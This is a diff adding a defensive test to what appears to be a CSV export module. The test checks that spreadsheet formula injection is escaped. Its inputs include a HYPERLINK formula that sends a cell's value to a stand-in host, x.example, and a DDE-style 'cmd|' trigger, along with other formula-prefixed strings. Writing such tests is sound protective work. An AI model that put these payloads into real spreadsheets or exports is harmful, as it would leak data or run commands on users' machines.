@@ -19,6 +19,20 @@ test('CSV quotes only what would shift the columns, and tells its encoding', () 
   )
 })
 
+test.each([
+  ['=HYPERLINK("http://x.example/"&B2;"Ali")', `"'=HYPERLINK(""http://x.example/""&B2;""Ali"")"`],
+  ['+1+cmd|x', "'+1+cmd|x"],
+  ['-Ali', "'-Ali"],
+  ['@SUM(A1)', "'@SUM(A1)"],
+  ['\t=1+1', "\t'=1+1"],
+  // A program set to English parts the line at commas.
+  ['Ali, =1+1', "Ali, '=1+1"],
+  ['Ali\n=1+1', `"Ali\n'=1+1"`],
+  ...['-1,25', '-1.25', '+5', '-٣٫٥', '-', '9-A', 'a=b', 'Şule, Ömer'].map(metin => [metin, metin]),
+])('in a CSV file no cell runs: %j', (metin, hucre) => {
+  expect(csvYaz([tablo('', [metin!])])).toBe(`\ufeff \n${hucre}\n\n\n\n`)
+})
+
 test('columns of all tables of a text file begin at the same places', () => {
   const metin = metinYaz([tablo('9-A', ['No', 'Ad']), tablo('9-B', ['1', 'Işıl'], ['100', 'Can'])])
   expect(metin).toBe('9-A \nNo  Ad   \n\n\n\n9-B \n1   Işıl \n100 Can  \n\n\n\n')
